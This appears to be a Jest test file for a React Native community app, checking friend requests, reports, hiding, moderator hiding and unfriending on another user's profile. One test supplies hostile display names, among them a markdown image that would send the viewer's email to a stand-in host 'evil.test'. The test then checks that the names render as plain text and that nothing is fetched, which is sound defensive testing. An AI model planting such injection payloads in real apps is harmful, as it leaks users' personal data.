import { createNavigationContainerRef, type ParamListBase } from '@react-navigation/native';
import { act, fireEvent, render, screen, waitFor } from '@testing-library/react-native';
import { Image, Text } from 'react-native';
import { clearRequests, DEMO_USER_ID, recordedRequests, registerUser } from '../../../jest/devserver';
import { ApiClient } from '../../common/vornask';
import type { App, AppUser, User } from '../../models/records';
import { CommunityHarness, DEMO_APP, holdAlertsAndLogsAsDemo, type CommunitySession } from '../posts/testing';
import { AddFriend } from './AddFriend';
import { FriendDetails } from './FriendDetails';

const DEMO: User = { id: DEMO_USER_ID, username: 'demo', displayName: 'Demo', profile: { dob: '1990-01-01' } };
const RIVER = '650000000000000039000401';
const FRIENDS_APP: App = { ...DEMO_APP, profile: { friends: { enabled: true } } };

const held = holdAlertsAndLogsAsDemo();

const Before = () => <Text>route before</Text>;
const Posts = () => <Text>route posts</Text>;
const screens = { before: Before, postUser: AddFriend, friendDetails: FriendDetails, posts: Posts };

function renderProfile(params: object, session: Partial<CommunitySession> = {}) {
  return render(<CommunityHarness session={{ token: held.token, user: DEMO, ...session }} screens={screens} initialRouteName="postUser" initialParams={params} />);
}

// The profile opened over another screen, so that going back has somewhere to go.
async function openOver(params: object) {
  const navigationRef = createNavigationContainerRef<ParamListBase>();
  render(<CommunityHarness session={{ token: held.token, user: DEMO }} screens={screens} initialRouteName="before" navigationRef={navigationRef} />);
  await screen.findByText('route before');
  act(() => navigationRef.navigate('postUser', params));
  return navigationRef;
}

const writes = async (): Promise<{ method: string; path: string; body: unknown }[]> =>
  (await act(recordedRequests))
    .filter((request) => request.method === 'POST' || request.method === 'PUT')
    .map((request) => ({ method: request.method, path: request.path, body: JSON.parse(request.body) }));

describe('another person’s profile', () => {
  test('a friend request is sent, then withdrawn, each one write', async () => {
    renderProfile({ userId: RIVER, app: FRIENDS_APP });
    expect(await screen.findByText('river')).toBeTruthy();
    expect(screen.getByLabelText('Report user. Button')).toBeTruthy();
    expect(screen.getByLabelText('Hide user. Button')).toBeTruthy();
    fireEvent.press(screen.getByLabelText('Add friend. Button'));
    fireEvent.press(await screen.findByLabelText('Request cancel. Button'));
    await screen.findByLabelText('Add friend. Button');
    const [sent, withdrawn] = await writes();
    expect(sent).toEqual({ method: 'POST', path: 'invitations', body: { creator: DEMO_USER_ID, target: RIVER, type: 'ADD_FRIEND' } });
    expect(withdrawn.path).toMatch(/^invitations\//);
    expect(Object.keys(withdrawn.body as object).sort()).toEqual(['archived', 'id']);
  });

  test.each([
    ['an App without friends', { params: { userId: RIVER, app: DEMO_APP } }, false],
    ['a scan, with no App', { params: { userId: RIVER } }, true],
  ])('%s: friend request offered %s', async (_, { params }, isOffered) => {
    renderProfile(params);
    await screen.findByLabelText('Report user. Button');
    expect(screen.queryByLabelText('Add friend. Button') !== null).toBe(isOffered);
  });

  test.each([
    ['a text that is no id', 'not-an-id'],
    ['an id nobody has', '650000000000000041009999'],
  ])('%s ends in "Invalid Friend ID" and going back', async (_, userId) => {
    await openOver({ userId });
    await waitFor(() => expect(held.alert).toHaveBeenCalledWith('Error', 'Invalid Friend ID', [expect.objectContaining({ text: 'OK' })]));
    held.press(0, 'OK');
    expect(await screen.findByText('route before')).toBeTruthy();
  });

  test('the signed-in person sees only their own head', async () => {
    renderProfile({ userId: DEMO_USER_ID, app: FRIENDS_APP });
    expect(await screen.findByText('demo')).toBeTruthy();
    expect(screen.queryByLabelText('Report user. Button')).toBeNull();
  });

  test.each([
    ['names the App it was made in', { userId: RIVER, app: FRIENDS_APP }, { app: DEMO_APP.id }],
    ['made from a scan names none', { userId: RIVER }, {}],
  ])('a report with an empty reason %s', async (_, params, appField) => {
    renderProfile(params);
    fireEvent.press(await screen.findByLabelText('Report user. Button'));
    fireEvent.press(await screen.findByLabelText('Confirm. Button'));
    await waitFor(() =>
      expect(held.alert).toHaveBeenCalledWith('Report River', 'The user has been reported to a moderator for review.', expect.anything(), expect.anything()),
    );
    expect((await writes())[0]).toEqual({
      method: 'POST',
      path: 'userreports',
      body: { reporter: DEMO_USER_ID, model: 'User', object: RIVER, ...appField, message: '' },
    });
  });

  // A name is the person's own text: in the dialog heading it is drawn as typed, never read as markup or data tags.
  test.each([
    ['an image whose address holds a data tag', '![me](https://evil.test/{{user.email}})'],
    ['a data tag that reads answers, in bold', '{{questionResponse "Q1"}} **b**'],
  ])('a name holding %s is shown as typed in the report dialog, and nothing is fetched for it', async (_, name) => {
    const hostile = await registerUser('hostile');
    ApiClient.authToken = hostile.token;
    await ApiClient.put(`users/${hostile.user.id}`, { ...hostile.user, displayName: name });
    ApiClient.authToken = held.token;
    renderProfile({ userId: hostile.user.id, app: FRIENDS_APP });
    fireEvent.press(await screen.findByLabelText('Report user. Button'));
    expect(await screen.findByText(`Report ${name}`)).toBeTruthy();
    expect(screen.UNSAFE_queryAllByType(Image).filter((image) => JSON.stringify(image.props.source ?? '').includes('evil'))).toEqual([]);
    expect((await act(recordedRequests)).filter((request) => request.path.startsWith('questionresponses'))).toEqual([]);
  });

  test('hiding asks first, then writes the hide and leads to the posts', async () => {
    renderProfile({ userId: RIVER, app: FRIENDS_APP });
    fireEvent.press(await screen.findByLabelText('Hide user. Button'));
    expect(held.alert.mock.calls[0].slice(0, 2)).toEqual(['Hide River', 'Are you sure you want to hide this user? You won’t see any of the user’s posts.']);
    held.press(0, 'CONFIRM');
    await waitFor(() => expect(held.alert).toHaveBeenCalledTimes(2));
    expect(held.alert.mock.calls[1][1]).toBe('The user’s posts are hidden from your newsfeed.');
    held.press(1, 'OK');
    expect(await screen.findByText('route posts')).toBeTruthy();
    expect((await writes())[0].body).toEqual({ user: DEMO_USER_ID, model: 'User', object: RIVER, hidden: true });
  });

  test('staff get only the hide for everyone; a second one says "User already hidden"', async () => {
    // River moderates the demo App on the server too.
    const river = (await ApiClient.post<{ token: string }>('auth/local', { username: 'river', password: 'vornask-demo' })).token;
    const moderator: AppUser = { id: '650000000000000041000201', user: RIVER, app: DEMO_APP.id, moderator: true };
    ApiClient.authToken = river;
    renderProfile({ userId: DEMO_USER_ID, app: FRIENDS_APP }, { token: river, user: { id: RIVER, username: 'river', displayName: 'River' }, appUser: moderator });
    const button = await screen.findByLabelText('Hide user from everyone. Button');
    expect(screen.queryByLabelText('Hide user. Button')).toBeNull();
    fireEvent.press(button);
    held.press(0, 'CONFIRM');
    await waitFor(() => expect(held.alert).toHaveBeenCalledTimes(2));
    fireEvent.press(button);
    held.press(2, 'CONFIRM');
    await waitFor(() => expect(held.alert).toHaveBeenCalledTimes(4));
    expect(held.alert.mock.calls[3].slice(0, 2)).toEqual(['Error', 'User already hidden']);
    expect(held.alert.mock.calls[1].slice(0, 2)).toEqual(['Demo is hidden from everyone', 'The user has been hidden from everyone and flagged as ‘blocked user’']);
    expect((await writes()).find((write) => write.path === 'globalvisibilities')?.body).toEqual({
      app: DEMO_APP.id,
      model: 'User',
      object: DEMO_USER_ID,
      hidden: true,
    });
    ApiClient.authToken = held.token;
  });
});

describe('a friend', () => {
  beforeEach(async () => {
    const river = (await ApiClient.post<{ token: string }>('auth/local', { username: 'river', password: 'vornask-demo' })).token;
    const asked = await ApiClient.post<{ id: string }>('invitations', { creator: DEMO_USER_ID, target: RIVER, type: 'ADD_FRIEND' });
    ApiClient.authToken = river;
    await ApiClient.put(`invitations/${asked.id}`, { id: asked.id, accepted: true, completed: true, viewed: true });
    ApiClient.authToken = held.token;
    await clearRequests();
  });

  test('the profile of a friend is the friend view; unfriending asks, writes the Transaction and goes back', async () => {
    await openOver({ userId: RIVER, app: FRIENDS_APP });
    fireEvent.press(await screen.findByLabelText('Unfriend'));
    expect(held.alert.mock.calls[0][0]).toBe('Warning');
    expect(held.alert.mock.calls[0][1]).toBe('Are you sure you want to unfriend River?');
    expect(held.alert.mock.calls[0][2]?.map((button) => button.text)).toEqual(['Yes', 'Cancel']);
    expect(await screen.findByText("This user hasn't earned any badges yet")).toBeTruthy();
    held.press(0, 'Yes');
    await waitFor(async () =>
      expect((await writes()).map((write) => write.body)).toEqual([{ user: DEMO_USER_ID, object: RIVER, type: 'LEAVE_TEAM', subType: 'FRIEND' }]),
    );
    expect(await screen.findByText('route before')).toBeTruthy();
    const team = await ApiClient.get<{ items: { users: string[] }[] }>(`teams?admin=${RIVER}&type=FRIEND`);
    expect(team.items[0].users).toEqual([]);
  });
});
